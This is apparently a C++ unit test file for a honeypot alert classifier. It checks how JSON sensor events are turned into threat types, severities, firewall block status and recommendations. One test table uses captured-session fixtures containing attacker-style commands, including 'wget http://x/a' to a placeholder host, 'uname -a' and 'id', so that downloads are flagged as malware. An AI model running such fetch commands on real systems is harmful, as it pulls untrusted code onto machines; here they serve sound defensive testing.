/*
 * Table tests for classify, which turns a JSON event into threat type, severity, firewall status,
 * recommendation, port text and carried fields or fails; for get_threat_type over the default
 * ports and odd port values; and for is_internal_source. Each row parses its event text,
 * classifies it, and compares fields, or expects failure where no Expected is given.
 * Recommendations are built from the platform's firewall wording, so the tables check only how the
 * text around that wording is put together. The rows fix the rule that a severity carried in the
 * event overrides the internal-source branch, and that odd port values either count as zero or
 * make classification fail.
 */
#include "alerts/classification.h"

#include "core/app_files.h"
#include "platform/platform.h"

#include <gtest/gtest.h>

#include <optional>

using vantrel::AlertBranch;
using vantrel::classify;
using vantrel::get_threat_type;

namespace {

// The fields each row checks; target_port is the port's text as the event wrote it, not a parsed
// number.
struct Expected {
    std::string threat_type;
    std::string severity;
    std::string fw_status;
    std::string recommendation;
    std::string target_port;
};

constexpr const char* AUTO = "[AUTO-BLOCKED]";
constexpr const char* NOT = "[NOT BLOCKED]";
constexpr const char* NO_ACTION = "No action required. Internal test connection.";
// The firewall's name is the platform's (its exact texts are checked in the platform
// tests); the table checks how the recommendation is put together around it.
const std::string MANUAL{vantrel::platform::firewall_wording().manual_block};

// For example "22" gives the auto-block wording followed by " Decoy port 22."; the port text goes
// in unchanged, blanks and sign included.
std::string auto_rec(const std::string& port) {
    return std::string(vantrel::platform::firewall_wording().auto_block) + " Decoy port " + port + ".";
}

struct Row {
    const char* name;
    const char* event;                // JSON object text
    // When expected is empty, the row expects classify to return no value.
    std::optional<Expected> expected; // nullopt: the classification fails
};

} // namespace

TEST(Classification, WorkedExamplesAndEdgeCases) {
    // Several rows pin down less obvious rules. 172.16/12 counts as outside. Any carried severity,
    // even an empty one, sends an internal source to the blocked branch. The MANUAL wording
    // appears only when the port is the number zero or missing, while the text "0" gets the decoy
    // wording. "abc" fails unless a severity is carried. Blanks, a sign and digits from another
    // script are accepted around or in port text. A number is cut toward zero. Null, list or bool
    // ports fail only for outside sources.
    const Row rows[] = {
        // The worked examples.
        {"outside ssh", R"({"src_ip": "203.0.113.7", "target_port": 22})",
         Expected{"SSH Brute-Force", "HIGH", AUTO, auto_rec("22"), "22"}},
        {"outside 2222", R"({"src_ip": "203.0.113.7", "target_port": 2222})",
         Expected{"SSH Brute-Force", "MEDIUM", AUTO, auto_rec("2222"), "2222"}},
        {"outside 9200", R"({"src_ip": "198.51.100.20", "target_port": 9200})",
         Expected{"Decoy Port Probe (9200)", "MEDIUM", AUTO, auto_rec("9200"), "9200"}},
        {"loopback 8080", R"({"src_ip": "127.0.0.1", "target_port": 8080})",
         Expected{"Web App Attack / Scan", "LOW (Internal Test)", NOT, NO_ACTION, "8080"}},
        {"lan 3389", R"({"src_ip": "192.168.1.20", "target_port": 3389})",
         Expected{"RDP Remote Desktop Probe", "LOW (Internal Test)", NOT, NO_ACTION, "3389"}},
        {"172.16 is outside", R"({"src_ip": "172.16.4.2", "target_port": 445})",
         Expected{"SMB EternalBlue / Share Scan", "HIGH", AUTO, auto_rec("445"), "445"}},
        {"manual blacklist",
         R"({"src_ip": "198.51.100.9", "target_port": 0, "threat_type": "SOC Manual Firewall Blacklist"})",
         Expected{"SOC Manual Firewall Blacklist", "CRITICAL", AUTO, MANUAL, "0"}},
        {"manual blacklist internal",
         R"({"src_ip": "10.0.0.8", "target_port": 0, "threat_type": "SOC Manual Firewall Blacklist"})",
         Expected{"SOC Manual Firewall Blacklist", "LOW (Internal Test)", NOT, NO_ACTION, "0"}},
        {"carried low",
         R"j({"src_ip": "198.51.100.77", "target_port": 5900, "severity": "LOW", "threat_type": "Decoy Port Probe (5900)"})j",
         Expected{"Decoy Port Probe (5900)", "LOW", AUTO, auto_rec("5900"), "5900"}},
        {"internal carrying HIGH is blocked", R"({"src_ip": "10.0.0.8", "target_port": 22, "severity": "HIGH"})",
         Expected{"SSH Brute-Force", "HIGH", AUTO, auto_rec("22"), "22"}},
        {"outside carrying internal test",
         R"j({"src_ip": "203.0.113.5", "target_port": 8080, "severity": "LOW (Internal Test)"})j",
         Expected{"Web App Attack / Scan", "LOW (Internal Test)", AUTO, auto_rec("8080"), "8080"}},
        {"port text 0", R"({"src_ip": "203.0.113.5", "target_port": "0"})",
         Expected{"SOC Manual Firewall Blacklist", "CRITICAL", AUTO, auto_rec("0"), "0"}},
        {"port text abc fails", R"({"src_ip": "203.0.113.5", "target_port": "abc"})", std::nullopt},
        {"port text abc with severity", R"({"src_ip": "203.0.113.5", "target_port": "abc", "severity": "HIGH"})",
         Expected{"SOC Manual Firewall Blacklist", "HIGH", AUTO, auto_rec("abc"), "abc"}},
        // Port values.
        {"33890 medium", R"({"src_ip": "203.0.113.7", "target_port": 33890})",
         Expected{"RDP Remote Desktop Probe", "MEDIUM", AUTO, auto_rec("33890"), "33890"}},
        {"3389 high", R"({"src_ip": "203.0.113.7", "target_port": 3389})",
         Expected{"RDP Remote Desktop Probe", "HIGH", AUTO, auto_rec("3389"), "3389"}},
        {"port text 22", R"({"src_ip": "203.0.113.7", "target_port": "22"})",
         Expected{"SSH Brute-Force", "HIGH", AUTO, auto_rec("22"), "22"}},
        {"port text with blanks keeps them", R"({"src_ip": "203.0.113.7", "target_port": " 022 "})",
         Expected{"SSH Brute-Force", "HIGH", AUTO, auto_rec(" 022 "), " 022 "}},
        {"port text with sign", R"({"src_ip": "203.0.113.7", "target_port": "+23"})",
         Expected{"Telnet Session Probe", "HIGH", AUTO, auto_rec("+23"), "+23"}},
        {"port text in arabic-indic digits", "{\"src_ip\": \"203.0.113.7\", \"target_port\": \"\\u0662\\u0662\"}",
         Expected{"SSH Brute-Force", "HIGH", AUTO, auto_rec("\xD9\xA2\xD9\xA2"), "\xD9\xA2\xD9\xA2"}},
        {"port text of a sign alone fails", R"({"src_ip": "203.0.113.7", "target_port": "-"})", std::nullopt},
        {"port text 2 2 fails", R"({"src_ip": "203.0.113.7", "target_port": "2 2"})", std::nullopt},
        {"negative port", R"({"src_ip": "203.0.113.7", "target_port": -5})",
         Expected{"Decoy Port Probe (-5)", "MEDIUM", AUTO, auto_rec("-5"), "-5"}},
        {"huge port saturates", R"({"src_ip": "203.0.113.7", "target_port": "99999999999999999999999"})",
         Expected{"Decoy Port Probe (99999999999999999999999)", "MEDIUM", AUTO, auto_rec("99999999999999999999999"),
                  "99999999999999999999999"}},
        {"fraction cut toward zero", R"({"src_ip": "203.0.113.7", "target_port": 22.9})",
         Expected{"SSH Brute-Force", "HIGH", AUTO, auto_rec("22.9"), "22.9"}},
        {"fraction zero is the number zero", R"({"src_ip": "203.0.113.7", "target_port": 0.0})",
         Expected{"SOC Manual Firewall Blacklist", "CRITICAL", AUTO, MANUAL, "0.0"}},
        {"missing port is 0", R"({"src_ip": "203.0.113.7"})",
         Expected{"SOC Manual Firewall Blacklist", "CRITICAL", AUTO, MANUAL, "0"}},
        {"null port outside fails", R"({"src_ip": "203.0.113.7", "target_port": null})", std::nullopt},
        {"list port outside fails", R"({"src_ip": "203.0.113.7", "target_port": [22]})", std::nullopt},
        {"bool port outside fails", R"({"src_ip": "203.0.113.7", "target_port": true})", std::nullopt},
        {"null port internal", R"({"src_ip": "127.0.0.1", "target_port": null})",
         Expected{"SOC Manual Firewall Blacklist", "LOW (Internal Test)", NOT, NO_ACTION, "null"}},
        {"object port with severity", R"({"src_ip": "203.0.113.7", "target_port": {"a": 1}, "severity": "LOW"})",
         Expected{"SOC Manual Firewall Blacklist", "LOW", AUTO, auto_rec(R"({"a": 1})"), R"({"a": 1})"}},
        // Sources.
        {"missing source is 0.0.0.0", R"({"target_port": 80})",
         Expected{"Web App Attack / Scan", "MEDIUM", AUTO, auto_rec("80"), "80"}},
        {"numeric source fails", R"({"src_ip": 5, "target_port": 22})", std::nullopt},
        {"null source fails", R"({"src_ip": null, "target_port": 22})", std::nullopt},
        {"127.0.0.2 outside", R"({"src_ip": "127.0.0.2", "target_port": 21})",
         Expected{"FTP Probe", "MEDIUM", AUTO, auto_rec("21"), "21"}},
        {"100.64.0.1 outside", R"({"src_ip": "100.64.0.1", "target_port": 25})",
         Expected{"SMTP Mail Relay Probe", "MEDIUM", AUTO, auto_rec("25"), "25"}},
        {"localhost outside", R"({"src_ip": "localhost", "target_port": 6379})",
         Expected{"Redis Unauth Access", "HIGH", AUTO, auto_rec("6379"), "6379"}},
        {"ipv6 loopback internal", R"({"src_ip": "::1", "target_port": 443})",
         Expected{"TLS / HTTPS Probe", "LOW (Internal Test)", NOT, NO_ACTION, "443"}},
        {"10.1.2.3 internal", R"({"src_ip": "10.1.2.3", "target_port": 1433})",
         Expected{"Database Recon / Exploit", "LOW (Internal Test)", NOT, NO_ACTION, "1433"}},
        // Carried values.
        {"empty carried severity from inside is blocked",
         R"({"src_ip": "192.168.0.1", "target_port": 22, "severity": ""})",
         Expected{"SSH Brute-Force", "", AUTO, auto_rec("22"), "22"}},
        {"empty carried threat type replaced", R"({"src_ip": "203.0.113.7", "target_port": 22, "threat_type": ""})",
         Expected{"SSH Brute-Force", "HIGH", AUTO, auto_rec("22"), "22"}},
        {"null carried threat type replaced", R"({"src_ip": "203.0.113.7", "target_port": 22, "threat_type": null})",
         Expected{"SSH Brute-Force", "HIGH", AUTO, auto_rec("22"), "22"}},
        {"numeric carried severity as its text", R"({"src_ip": "203.0.113.7", "target_port": 22, "severity": 3})",
         Expected{"SSH Brute-Force", "3", AUTO, auto_rec("22"), "22"}},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        const auto got = classify(nlohmann::json::parse(row.event));
        // ASSERT rather than EXPECT, so expected is never dereferenced when it is empty.
        ASSERT_EQ(got.has_value(), row.expected.has_value());
        if (!got)
            continue;
        EXPECT_EQ(got->threat_type, row.expected->threat_type);
        EXPECT_EQ(got->severity, row.expected->severity);
        EXPECT_EQ(got->fw_status, row.expected->fw_status);
        EXPECT_EQ(got->recommendation, row.expected->recommendation);
        EXPECT_EQ(got->target_port, row.expected->target_port);
        // needs_lookup_and_block must be true exactly for the auto-blocked rows.
        EXPECT_EQ(got->needs_lookup_and_block(), row.expected->fw_status == AUTO);
        // Only the internal-test branch fills in this fixed location text; other branches leave
        // location to a lookup.
        if (got->branch == AlertBranch::internal_test)
            EXPECT_EQ(got->location_text, "City: Local Loopback\nISP: Localhost / Private LAN");
    }
}

// The protocol field names the type for these sensors, but a TCP decoy's "ssh" leaves the port's
// rule in charge. NTP modes that include 7 mean amplification, and mode 3 alone is a plain probe.
// Port-scan severity rises with port_count: 12 is MEDIUM, 100 is HIGH and 1500 is CRITICAL, and
// the recommendation names the count.
TEST(Classification, SensorsNamedByTheirProtocol) {
    const std::string scan_rec =
        std::string(vantrel::platform::firewall_wording().auto_block) + " Port scan of 1500 ports.";
    const Row rows[] = {
        {"SNMP", R"({"src_ip": "203.0.113.7", "target_port": 161, "protocol": "snmp"})",
         Expected{"SNMP Probe", "MEDIUM", AUTO, auto_rec("161"), "161"}},
        {"SIP", R"({"src_ip": "203.0.113.7", "target_port": 5060, "protocol": "sip"})",
         Expected{"SIP Scan", "MEDIUM", AUTO, auto_rec("5060"), "5060"}},
        {"DNS", R"({"src_ip": "203.0.113.7", "target_port": 53, "protocol": "dns"})",
         Expected{"DNS Probe", "MEDIUM", AUTO, auto_rec("53"), "53"}},
        {"NTP monlist", R"({"src_ip": "203.0.113.7", "target_port": 123, "protocol": "ntp", "modes": [3, 7]})",
         Expected{"NTP Amplification Probe", "MEDIUM", AUTO, auto_rec("123"), "123"}},
        {"NTP time request", R"({"src_ip": "203.0.113.7", "target_port": 123, "protocol": "ntp", "modes": [3]})",
         Expected{"NTP Probe", "MEDIUM", AUTO, auto_rec("123"), "123"}},
        {"SSDP", R"({"src_ip": "203.0.113.7", "target_port": 1900, "protocol": "ssdp"})",
         Expected{"SSDP Probe", "MEDIUM", AUTO, auto_rec("1900"), "1900"}},
        {"memcached over UDP", R"({"src_ip": "203.0.113.7", "target_port": 11211, "protocol": "memcached-udp"})",
         Expected{"Memcached Amplification Probe", "MEDIUM", AUTO, auto_rec("11211"), "11211"}},
        {"a TCP decoy's protocol leaves the port's rule",
         R"({"src_ip": "203.0.113.7", "target_port": 22, "protocol": "ssh"})",
         Expected{"SSH Brute-Force", "HIGH", AUTO, auto_rec("22"), "22"}},
        {"port scan, few ports", R"({"src_ip": "203.0.113.7", "target_port": 23, "protocol": "port-scan",
            "port_count": 12})",
         Expected{"Port Scan", "MEDIUM", AUTO,
                  std::string(vantrel::platform::firewall_wording().auto_block) + " Port scan of 12 ports.", "23"}},
        {"port scan, hundreds", R"({"src_ip": "203.0.113.7", "target_port": 1, "protocol": "port-scan",
            "port_count": 100})",
         Expected{"Port Scan", "HIGH", AUTO,
                  std::string(vantrel::platform::firewall_wording().auto_block) + " Port scan of 100 ports.", "1"}},
        {"port scan, thousands", R"({"src_ip": "203.0.113.7", "target_port": 1, "protocol": "port-scan",
            "port_count": 1500})",
         Expected{"Port Scan", "CRITICAL", AUTO, scan_rec, "1"}},
        {"port scan from inside", R"({"src_ip": "10.1.1.1", "target_port": 1, "protocol": "port-scan",
            "port_count": 1500})",
         Expected{"Port Scan", "LOW (Internal Test)", NOT, NO_ACTION, "1"}},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        const auto got = classify(nlohmann::json::parse(row.event));
        // Every row here is expected to classify, so each is dereferenced without a check.
        ASSERT_TRUE(got);
        EXPECT_EQ(got->threat_type, row.expected->threat_type);
        EXPECT_EQ(got->severity, row.expected->severity);
        EXPECT_EQ(got->fw_status, row.expected->fw_status);
        EXPECT_EQ(got->recommendation, row.expected->recommendation);
        EXPECT_EQ(got->target_port, row.expected->target_port);
    }
}

TEST(Classification, CarriedFieldsAndPayloadDefault) {
    // With no payload in the event, the payload defaults to "[Empty Connection]".
    auto c = classify(nlohmann::json::parse(R"({"src_ip": "203.0.113.7", "target_port": 22})"));
    ASSERT_TRUE(c);
    EXPECT_EQ(c->payload, "[Empty Connection]");
    EXPECT_EQ(c->src_ip, "203.0.113.7");
    c = classify(nlohmann::json::parse(R"({"target_port": 22, "payload": "SSH-2.0-x\r\n"})"));
    ASSERT_TRUE(c);
    EXPECT_EQ(c->src_ip, "0.0.0.0");
    EXPECT_EQ(c->payload, "SSH-2.0-x\r\n");

    // make_alert copies the timestamp and firewall status; location_text leaves an empty city as
    // nothing before the comma.
    const auto alert = vantrel::make_alert(*c, "ts", vantrel::location_text("", "Germany", "Example"));
    EXPECT_EQ(alert.location_text, "City: , Germany\nISP: Example");
    EXPECT_EQ(alert.timestamp, "ts");
    EXPECT_EQ(alert.fw_status, "[AUTO-BLOCKED]");
}

TEST(Classification, ShellSessionsAndDownloads) {
    // A commands list makes a Shell session at HIGH, even when empty and even on 2222, whose port
    // rule is MEDIUM; an empty downloads list adds nothing. A non-empty downloads list makes a
    // Malware download at CRITICAL. Values that are not lists are ignored, and a carried threat
    // type or severity still wins over both.
    const Row rows[] = {
        {"shell on telnet",
         R"({"src_ip": "203.0.113.7", "target_port": 23, "commands": ["uname -a"], "downloads": []})",
         Expected{"Shell session", "HIGH", AUTO, auto_rec("23"), "23"}},
        {"shell on 2222 (a MEDIUM port)", R"({"src_ip": "203.0.113.7", "target_port": 2222, "commands": []})",
         Expected{"Shell session", "HIGH", AUTO, auto_rec("2222"), "2222"}},
        {"download", R"({"src_ip": "203.0.113.7", "target_port": 22, "commands": ["wget http://x/a"],
                        "downloads": ["http://x/a"]})",
         Expected{"Malware download", "CRITICAL", AUTO, auto_rec("22"), "22"}},
        {"download from the LAN", R"({"src_ip": "10.1.2.3", "target_port": 22, "downloads": ["http://x/a"]})",
         Expected{"Malware download", "LOW (Internal Test)", NOT, NO_ACTION, "22"}},
        {"not a list", R"({"src_ip": "203.0.113.7", "target_port": 22, "commands": "id", "downloads": "http://x"})",
         Expected{"SSH Brute-Force", "HIGH", AUTO, auto_rec("22"), "22"}},
        {"carried fields win", R"({"src_ip": "203.0.113.7", "target_port": 22, "downloads": ["u"],
                                  "threat_type": "T", "severity": "S"})",
         Expected{"T", "S", AUTO, auto_rec("22"), "22"}},
    };
    // Unlike the earlier tables, this loop does not check target_port; the row name is attached to
    // each message.
    for (const Row& row : rows) {
        const auto c = classify(nlohmann::json::parse(row.event));
        ASSERT_TRUE(c) << row.name;
        EXPECT_EQ(c->threat_type, row.expected->threat_type) << row.name;
        EXPECT_EQ(c->severity, row.expected->severity) << row.name;
        EXPECT_EQ(c->fw_status, row.expected->fw_status) << row.name;
        EXPECT_EQ(c->recommendation, row.expected->recommendation) << row.name;
    }
}

// The alert keeps the recording its event names, for the console's replay; a value that
// is no text is left out.
TEST(Classification, TheSessionRecordingGoesWithTheAlert) {
    // The second event has no port at all and still classifies; its session_log of 5 is not text,
    // so the alert gets an empty one.
    const auto c = classify(nlohmann::json::parse(
        R"({"src_ip": "203.0.113.7", "target_port": 22, "commands": [], "session_log": "sessions/a.cast"})"));
    ASSERT_TRUE(c);
    EXPECT_EQ(vantrel::make_alert(*c, "ts", "").session_log, "sessions/a.cast");
    const auto other = classify(nlohmann::json::parse(R"({"src_ip": "203.0.113.7", "session_log": 5})"));
    ASSERT_TRUE(other);
    EXPECT_EQ(vantrel::make_alert(*other, "ts", "").session_log, "");
}

TEST(Classification, NonObjectEventsFail) {
    // An array, a number, a string and null all give no classification.
    for (const char* text : {"[1, 2]", "42", "\"x\"", "null"})
        EXPECT_FALSE(classify(nlohmann::json::parse(text))) << text;
}

// The rows must list DEFAULT_PORTS in order. A port with no rule of its own, such as 110, gets
// "Decoy Port Probe (N)". Each port must give the same type as an int, as json and as
// ordered_json.
TEST(ThreatType, EveryDefaultPort) {
    struct PortRow {
        int port;
        const char* type;
    };
    const PortRow rows[] = {
        {21, "FTP Probe"},
        {22, "SSH Brute-Force"},
        {23, "Telnet Session Probe"},
        {25, "SMTP Mail Relay Probe"},
        {80, "Web App Attack / Scan"},
        {110, "Decoy Port Probe (110)"},
        {143, "Decoy Port Probe (143)"},
        {443, "TLS / HTTPS Probe"},
        {445, "SMB EternalBlue / Share Scan"},
        {1433, "Database Recon / Exploit"},
        {1521, "Database Recon / Exploit"},
        {2222, "SSH Brute-Force"},
        {3306, "Database Recon / Exploit"},
        {3389, "RDP Remote Desktop Probe"},
        {5432, "Database Recon / Exploit"},
        {5900, "Decoy Port Probe (5900)"},
        {6379, "Redis Unauth Access"},
        {8080, "Web App Attack / Scan"},
        {8443, "TLS / HTTPS Probe"},
        {9200, "Decoy Port Probe (9200)"},
        {11211, "Decoy Port Probe (11211)"},
        {27017, "Database Recon / Exploit"},
        {33890, "RDP Remote Desktop Probe"},
    };
    // Checked first, so the indexed comparisons below stay in bounds.
    ASSERT_EQ(std::size(rows), vantrel::DEFAULT_PORTS.size());
    for (std::size_t i = 0; i < std::size(rows); ++i) {
        EXPECT_EQ(rows[i].port, vantrel::DEFAULT_PORTS[i]);
        EXPECT_EQ(get_threat_type(rows[i].port), rows[i].type) << rows[i].port;
        EXPECT_EQ(get_threat_type(nlohmann::json(rows[i].port)), rows[i].type) << rows[i].port;
        EXPECT_EQ(get_threat_type(nlohmann::ordered_json(rows[i].port)), rows[i].type) << rows[i].port;
    }
}

TEST(ThreatType, ValuesWithoutAPortNumberCountAsZero) {
    struct ValueRow {
        const char* json;
        const char* type;
    };
    // Values without a port number, such as text, null, a list or an object, count as zero and
    // give the manual blacklist type. A decoy name carries the value's own text, blanks and
    // fraction included. 80.7 is cut to 80, and -0.5 is cut to 0.
    const ValueRow rows[] = {
        {"0", "SOC Manual Firewall Blacklist"},    {"\"abc\"", "SOC Manual Firewall Blacklist"},
        {"null", "SOC Manual Firewall Blacklist"}, {"[80]", "SOC Manual Firewall Blacklist"},
        {"{}", "SOC Manual Firewall Blacklist"},   {"\" 9200 \"", "Decoy Port Probe ( 9200 )"},
        {"9200.5", "Decoy Port Probe (9200.5)"},   {"80.7", "Web App Attack / Scan"},
        {"-0.5", "SOC Manual Firewall Blacklist"},
    };
    for (const auto& row : rows)
        EXPECT_EQ(get_threat_type(nlohmann::json::parse(row.json)), row.type) << row.json;
}

// The text test as written: 172.16.0.0/12 and the IPv6 private ranges are outside (IPv6
// link-local sources are kept from blocks elsewhere), a mapped address is not unwrapped.
TEST(InternalSource, TextTestAsWritten) {
    const std::pair<const char*, bool> cases[] = {
        {"127.0.0.1", true},   {"10.1.2.3", true},      {"192.168.0.9", true},
        {"172.16.0.1", false}, {"203.0.113.5", false},  {"::1", true},
        {"fe80::1", false},    {"fd12:3456::7", false}, {"::ffff:192.168.1.5", false},
    };
    for (const auto& [address, internal] : cases)
        EXPECT_EQ(vantrel::is_internal_source(address), internal) << address;
}
